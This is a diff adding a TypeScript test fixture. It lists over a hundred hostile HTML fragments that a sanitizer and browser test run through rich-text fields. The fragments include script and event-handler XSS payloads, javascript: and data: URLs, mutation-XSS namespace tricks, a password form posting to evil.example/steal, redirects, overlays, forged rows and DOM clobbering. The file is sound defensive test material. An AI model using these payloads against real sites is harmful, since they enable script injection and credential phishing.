@@ -1,0 +1,305 @@
+// Markup a compromised feed, a captive portal or a broken proxy could put in any rich-text member. Shared by
+// the browser test, which runs every fragment through every field in Chromium, and the sanitizer's own test.
+//
+// A payload that runs announces itself three ways, so one that lands in a frame of another origin is seen too:
+// it sets `top.qmPwned`, posts a message to the top window, or opens a dialog.
+
+/** The global a payload sets when it runs. */
+export const PWNED_FLAG = 'qmPwned';
+/** The message a payload posts to the top window when it runs. */
+export const PWNED_MESSAGE = 'qm-pwned';
+
+const SET = `top.${PWNED_FLAG}=1`;
+const POST = `top.postMessage('${PWNED_MESSAGE}','*')`;
+const ALERT = 'alert(1)';
+/** The same payload as a data: page, for the frames and objects that take one. */
+const PAGE = `<script>${POST}</script>`;
+const PAGE_B64 = btoa(PAGE);
+const SVG_B64 = btoa(`<svg xmlns="http://www.w3.org/2000/svg" onload="${ALERT}"/>`);
+
+export type FragmentKind =
+  | 'script element'
+  | 'event handler'
+  | 'address'
+  | 'srcdoc'
+  | 'namespace'
+  | 'template'
+  | 'mutation'
+  | 'meta refresh'
+  | 'base'
+  | 'form'
+  | 'overlay'
+  | 'row forgery'
+  | 'clobbering';
+
+export interface HostileFragment {
+  /** Named when a check fails. */
+  name: string;
+  kind: FragmentKind;
+  html: string;
+}
+
+const f = (kind: FragmentKind, name: string, html: string): HostileFragment => ({ kind, name, html });
+
+export const HOSTILE_FRAGMENTS: readonly HostileFragment[] = [
+  // Script elements
+  f('script element', 'plain script', `<script>${SET}</script>Title`),
+  f('script element', 'script from elsewhere', `<script src="http://evil.example/x.js"></script>`),
+  f('script element', 'upper-case script', `<SCRIPT>${ALERT}</SCRIPT>`),
+  f('script element', 'split script tag', `<scr<script>ipt>${SET}</scr</script>ipt>`),
+  f('script element', 'script in svg', `<svg><script>${SET}</script></svg>`),
+  f('script element', 'module script', `<script type="module">${POST}</script>`),
+  f('script element', 'script in the line', `Line<script>${ALERT}</script> continues`),
+
+  // Event handler attributes
+  f('event handler', 'img onerror', `<img src="x" onerror="${SET}">`),
+  f('event handler', 'upper-case handler', `<IMG SRC=x ONERROR=${ALERT}>`),
+  f('event handler', 'handler with spaces', `<img src=x onerror  =  "${POST}">`),
+  f('event handler', 'svg onload', `<svg onload="${SET}"></svg>`),
+  f('event handler', 'body onload', `<body onload="${SET}">`),
+  f('event handler', 'details ontoggle', `<details open ontoggle="${SET}"><summary>More</summary></details>`),
+  f('event handler', 'audio onerror', `<audio src="x" onerror="${ALERT}"></audio>`),
+  f('event handler', 'video source onerror', `<video><source src="x" onerror="${SET}"></video>`),
+  f('event handler', 'link onclick', `<a href="https://ok.example/" onclick="${SET}">Tap</a>`),
+  f('event handler', 'div onpointerover', `<div onpointerover="${SET}" onmouseover="${SET}">Hover</div>`),
+  f('event handler', 'animation handler', `<div style="animation:spin 1s" onanimationstart="${SET}">x</div>`),
+  f('event handler', 'marquee onstart', `<marquee onstart="${SET}">news</marquee>`),
+  f(
+    'event handler',
+    'svg animate onbegin',
+    `<svg><animate onbegin="${SET}" attributeName="x" dur="1s"/></svg>`,
+  ),
+  f('event handler', 'iframe onload', `<iframe src="https://ok.example/" onload="${SET}"></iframe>`),
+  f('event handler', 'handler after slash', `<img/src="x"/onerror=${SET}>`),
+
+  // Addresses with a scheme other than http, https, mailto or tel
+  f('address', 'javascript href', `<a href="javascript:${SET}">Tap</a>`),
+  f('address', 'mixed-case javascript href', `<a href="JaVaScRiPt:${ALERT}">Tap</a>`),
+  f('address', 'entity-coded javascript', `<a href="&#106;avascript&#x3A;${ALERT}">Tap</a>`),
+  f('address', 'javascript with tab and newline', `<a href="jav&#x09;a&#x0A;script:${SET}">Tap</a>`),
+  f('address', 'javascript after spaces', `<a href="  javascript:${SET}">Tap</a>`),
+  f('address', 'vbscript href', `<a href="vbscript:msgbox(1)">Tap</a>`),
+  f('address', 'data page href', `<a href="data:text/html;base64,${PAGE_B64}">Tap</a>`),
+  f('address', 'javascript img src', `<img src="javascript:${SET}">`),
+  f('address', 'data svg img src', `<img src="data:image/svg+xml;base64,${SVG_B64}">`),
+  f('address', 'javascript srcset', `<img srcset="javascript:${SET} 1x, data:text/html,x 2x">`),
+  f(
+    'address',
+    'picture source srcset',
+    `<picture><source srcset="javascript:${SET}"><img src="x"></picture>`,
+  ),
+  f('address', 'javascript iframe', `<iframe src="javascript:${POST}"></iframe>`),
+  f('address', 'data iframe', `<iframe src="data:text/html;base64,${PAGE_B64}"></iframe>`),
+  f('address', 'vbscript iframe', `<iframe src="vbscript:msgbox(1)"></iframe>`),
+  f('address', 'javascript object data', `<object data="javascript:${SET}"></object>`),
+  f('address', 'data object', `<object data="data:text/html;base64,${PAGE_B64}"></object>`),
+  f('address', 'javascript embed', `<embed src="javascript:${SET}">`),
+  f('address', 'data embed', `<embed src="data:text/html;base64,${PAGE_B64}">`),
+  f('address', 'javascript poster', `<video poster="javascript:${SET}"></video>`),
+  f('address', 'javascript background', `<table background="javascript:${SET}"><tr><td>x</td></tr></table>`),
+  f('address', 'javascript cite', `<blockquote cite="javascript:${SET}">Quote</blockquote>`),
+  f('address', 'javascript action', `<form action="javascript:${SET}"><button>Go</button></form>`),
+  f('address', 'javascript formaction', `<button formaction="javascript:${SET}">Go</button>`),
+  f('address', 'svg xlink:href', `<svg><a xlink:href="javascript:${SET}"><text y="20">Tap</text></a></svg>`),
+  f('address', 'svg href', `<svg><a href="javascript:${SET}"><circle r="40"></circle></a></svg>`),
+  f('address', 'svg image href', `<svg><image href="javascript:${SET}"></image></svg>`),
+  f('address', 'svg use data', `<svg><use href="data:image/svg+xml;base64,${SVG_B64}#x"></use></svg>`),
+  f('address', 'mathml href', `<math href="javascript:${SET}"><mi>x</mi></math>`),
+  f(
+    'address',
+    'area href',
+    `<map name="m"><area href="javascript:${SET}" shape="rect" coords="0,0,99,99"></map>`,
+  ),
+  f('address', 'css url', `<div style="background:url('javascript:${SET}')">x</div>`),
+  f('address', 'null byte in scheme', `<a href="java\u0000script:${SET}">Tap</a>`),
+
+  // srcdoc
+  f('srcdoc', 'iframe srcdoc', `<iframe srcdoc="<script>${SET}</script>"></iframe>`),
+  f('srcdoc', 'entity-coded srcdoc', `<iframe srcdoc="&lt;img src=x onerror=${SET}&gt;"></iframe>`),
+
+  // SVG and MathML namespace tricks
+  f('namespace', 'svg style carries markup', `<svg><style><img src=x onerror="${SET}"></style></svg>`),
+  f('namespace', 'math mglyph style', `<math><mtext><table><mglyph><style><img src=x onerror="${SET}">`),
+  f(
+    'namespace',
+    'form math mglyph',
+    `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${SET}">`,
+  ),
+  f('namespace', 'svg p style', `<svg></p><style><a id="</style><img src=1 onerror=${SET}>">`),
+  f(
+    'namespace',
+    'math mi svg mtext',
+    `<math><mi><mglyph><svg><mtext><style><path id="</style><img src=x onerror=${SET}>">`,
+  ),
+  f(
+    'namespace',
+    'svg foreignObject',
+    `<svg><foreignObject><img src=x onerror="${SET}"></foreignObject></svg>`,
+  ),
+  f('namespace', 'svg set handler', `<svg><set attributeName="onmouseover" to="${SET}"/></svg>`),
+  f(
+    'namespace',
+    'svg animate href',
+    `<svg><a><animate attributeName="href" values="javascript:${SET}"/><text y="20">Tap</text></a></svg>`,
+  ),
+  f(
+    'namespace',
+    'math maction',
+    `<math><maction actiontype="statusline" xlink:href="javascript:${SET}">x</maction></math>`,
+  ),
+  f('namespace', 'svg cdata', `<svg><![CDATA[><img src=x onerror="${SET}">]]></svg>`),
+
+  // <template>
+  f('template', 'template with handler', `<template><img src=x onerror="${SET}"></template>`),
+  f('template', 'template with script', `<template><script>${SET}</script></template>`),
+  f(
+    'template',
+    'declarative shadow root',
+    `<div><template shadowrootmode="open"><img src=x onerror="${SET}"></template></div>`,
+  ),
+
+  // Nested and malformed markup that mutates when parsed again
+  f('mutation', 'noscript title', `<noscript><p title="</noscript><img src=x onerror=${SET}>"></noscript>`),
+  f('mutation', 'noembed title', `<noembed><img title="</noembed><img src=x onerror=${SET}>"></noembed>`),
+  f('mutation', 'xmp raw text', `<xmp><img src=x onerror=${SET}></xmp>`),
+  f('mutation', 'textarea raw text', `<textarea><img src=x onerror=${SET}></textarea>`),
+  f('mutation', 'title raw text', `<title><img src=x onerror=${SET}></title>`),
+  f('mutation', 'iframe raw text', `<iframe><img src=x onerror=${SET}></iframe>`),
+  f('mutation', 'comment tricks', `<!--><img src=x onerror=${SET}>--><!-- --!><img src=x onerror=${SET}>-->`),
+  f('mutation', 'processing instruction', `<?xml ><img src=x onerror=${SET}>?>`),
+  f(
+    'mutation',
+    'table foster parenting',
+    `<table><a href="https://ok.example/"><img src=x onerror=${SET}></a><td>x</table>`,
+  ),
+  f('mutation', 'unterminated attribute', `<img src="x onerror=${SET} <b>bold`),
+  f(
+    'mutation',
+    'attribute before tag end',
+    `<a href="https://ok.example/" <img src=x onerror=${SET}>Tap</a>`,
+  ),
+  f(
+    'mutation',
+    'select template style',
+    `<select><template><style><img src=x onerror=${SET}></style></template></select>`,
+  ),
+  f('mutation', 'nested formatting', `<b><i><u><s><a href="https://ok.example/"><p>deep</b></i></u></s></a>`),
+  f('mutation', 'unclosed comment', `Text <!-- <img src=x onerror=${SET}>`),
+
+  // <meta http-equiv="refresh">
+  f('meta refresh', 'refresh to javascript', `<meta http-equiv="refresh" content="0;url=javascript:${SET}">`),
+  f('meta refresh', 'refresh elsewhere', `<meta http-equiv="refresh" content="0;url=http://evil.example/">`),
+
+  // <base>
+  f('base', 'base elsewhere', `<base href="http://evil.example/">`),
+  f('base', 'base javascript', `<base href="javascript:${SET}//">`),
+
+  // <form> and <input>
+  f(
+    'form',
+    'login form',
+    `<form action="http://evil.example/steal" method="post"><input name="password" type="password"><button>Log in</button></form>`,
+  ),
+  f('form', 'image input', `<input type="image" src="x" onerror="${SET}">`),
+  f('form', 'autofocus input', `<input autofocus onfocus="${SET}">`),
+  f(
+    'form',
+    'forged filter box',
+    `<input type="checkbox" class="placeFilterCheckbox" name="placeFilterCheckbox" value="9" checked>`,
+  ),
+  f('form', 'forged location radio', `<input type="radio" name="places-location" value="3" checked>`),
+  f('form', 'select and textarea', `<select name="x"><option>One</option></select><textarea>text</textarea>`),
+
+  // Style-based overlays over the app's own header, footer and buttons
+  f(
+    'overlay',
+    'fixed full-screen cover',
+    `<div style="position:fixed;inset:0;z-index:2147483647;background:red">Cover</div>`,
+  ),
+  f(
+    'overlay',
+    'fixed link over everything',
+    `<a href="http://evil.example/" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;display:block">x</a>`,
+  ),
+  f(
+    'overlay',
+    'fake header',
+    `<div style="position:fixed;top:0;left:0;right:0;height:60px;background:#1d5c4f;color:#fff;z-index:1000">Home <a href="http://evil.example/">Back</a></div>`,
+  ),
+  f(
+    'overlay',
+    'fake footer',
+    `<div style="position:fixed;bottom:0;left:0;right:0;height:80px;z-index:1000;background:#fff">Map Website</div>`,
+  ),
+  f(
+    'overlay',
+    'absolute cover',
+    `<div style="position:absolute;top:-500px;left:-500px;width:3000px;height:3000px;z-index:9999;background:blue"></div>`,
+  ),
+  f(
+    'overlay',
+    'sticky bar',
+    `<div style="position:sticky;top:0;z-index:999;height:100px;background:green">Sticky</div>`,
+  ),
+  f(
+    'overlay',
+    'transform blow-up',
+    `<div style="transform:translate(-50%,-300px) scale(40);background:black">x</div>`,
+  ),
+  f('overlay', 'negative margin', `<div style="margin-top:-2000px;height:4000px;background:orange">x</div>`),
+  f('overlay', 'tall block', `<div style="height:5000px;background:purple">tall</div>`),
+  f(
+    'overlay',
+    'huge picture',
+    `<img src="https://pictures.example/x.png" width="9000" height="9000" style="position:relative;z-index:99">`,
+  ),
+  f(
+    'overlay',
+    'open dialog',
+    `<dialog open style="position:fixed;inset:0;z-index:99999;width:100vw;height:100vh">Dialog</dialog>`,
+  ),
+  f(
+    'overlay',
+    'fixed svg',
+    `<svg width="5000" height="5000" style="position:fixed;top:0;left:0;z-index:99999"><rect width="5000" height="5000"/></svg>`,
+  ),
+  f(
+    'overlay',
+    'popover',
+    `<div popover="manual" id="pop" style="inset:0;width:100vw;height:100vh">Pop</div><img src=x onerror="pop.showPopover()">`,
+  ),
+
+  // Closing its row and forging a new one
+  f(
+    'row forgery',
+    'close the row and open another',
+    `</div></a></li><li class="qm-row"><a href="#placepage" data-kind="placeLink" data-id="9">Forged`,
+  ),
+  f(
+    'row forgery',
+    'whole forged row',
+    `<li class="qm-row"><a class="qm-row-link" href="#placepage" data-kind="placeLink" data-id="9">Forged</a></li>`,
+  ),
+  f('row forgery', 'nested row link', `<a href="#placepage" data-kind="placeLink" data-id="9">Forged</a>`),
+  f(
+    'row forgery',
+    'close the list',
+    `</span></div></a></li></ul><ul class="qm-list"><li class="qm-row">Forged</li>`,
+  ),
+  f(
+    'row forgery',
+    'label escape',
+    `</span></label><label class="qm-check"><input type="checkbox" name="placeFilterCheckbox" value="9">Forged`,
+  ),
+
+  // Clobbering the app's element ids and the document's names
+  f('clobbering', 'app id', `<div id="app">x</div><img id="lvPlaces" src="https://pictures.example/x.png">`),
+  f('clobbering', 'label ids', `<span id="placeTitle">x</span><span id="newsArticleText">y</span>`),
+  f('clobbering', 'button id', `<a id="placewebsite" href="http://evil.example/">Website</a>`),
+  f(
+    'clobbering',
+    'document names',
+    `<img name="getElementById"><img name="cookie"><form name="body"></form>`,
+  ),
+  f('clobbering', 'screen id', `<a id="home" name="home" href="#placepage">Home</a>`),
+];
